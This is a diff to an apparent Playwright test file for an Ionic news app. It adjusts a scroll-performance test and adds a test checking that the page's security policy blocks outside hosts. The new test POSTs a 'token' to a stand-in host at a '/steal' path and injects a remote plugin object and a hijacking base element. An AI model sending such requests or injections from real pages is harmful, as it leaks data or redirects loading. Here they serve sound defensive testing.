@@ -292,7 +292,8 @@ test("10,000 news items: the first cards show quickly at a quarter of the CPU, p
   // Scrolling on draws more cards as they come near.
   const content = page.locator("ion-content").filter({ has: page.getByRole("heading", { name: "News" }) });
   await content.evaluate(async (element) => {
-    const scroller = await (element as HTMLIonContentElement).getScrollElement();
+    const ionContent = element as unknown as { getScrollElement(): Promise<HTMLElement> };
+    const scroller = await ionContent.getScrollElement();
     scroller.scrollTop = 20 * 280;
   });
   await expect(page.getByRole("button", { name: / Haber 40$/ })).toBeAttached();
@@ -305,4 +306,34 @@ test("10,000 news items: the first cards show quickly at a quarter of the CPU, p
   const switchMs = Date.now() - switchedAt;
   console.log(`10,000 items, 4x CPU slowdown: away and back to the news tab in ${switchMs} ms`);
   expect(switchMs).toBeLessThan(8_000);
+});
+
+test("the app's page connects to no host but its server, and loads no plugin or base address", async ({
+  page,
+  server,
+}) => {
+  await page.goto("/");
+  await expect(page.getByRole("heading", { name: "News" })).toBeVisible();
+  const outcome = await page.evaluate(async () => {
+    const violations: string[] = [];
+    document.addEventListener("securitypolicyviolation", (event) => violations.push(event.violatedDirective));
+    const reached = await fetch("https://elsewhere.example/steal", { method: "POST", body: "token" }).then(
+      () => true,
+      () => false,
+    );
+    const plugin = document.createElement("object");
+    plugin.data = "https://elsewhere.example/plugin.swf";
+    document.body.append(plugin);
+    const base = document.createElement("base");
+    base.href = "https://elsewhere.example/";
+    document.head.append(base);
+    await new Promise((resolve) => setTimeout(resolve, 100));
+    plugin.remove();
+    base.remove();
+    return { reached, violations };
+  });
+  expect(outcome.reached).toBe(false);
+  expect(outcome.violations).toEqual(expect.arrayContaining(["connect-src", "object-src", "base-uri"]));
+  // The app's own server stays reachable.
+  expect(await page.evaluate(async (api) => (await fetch(`${api}/news`)).status, server.api)).toBe(200);
 });
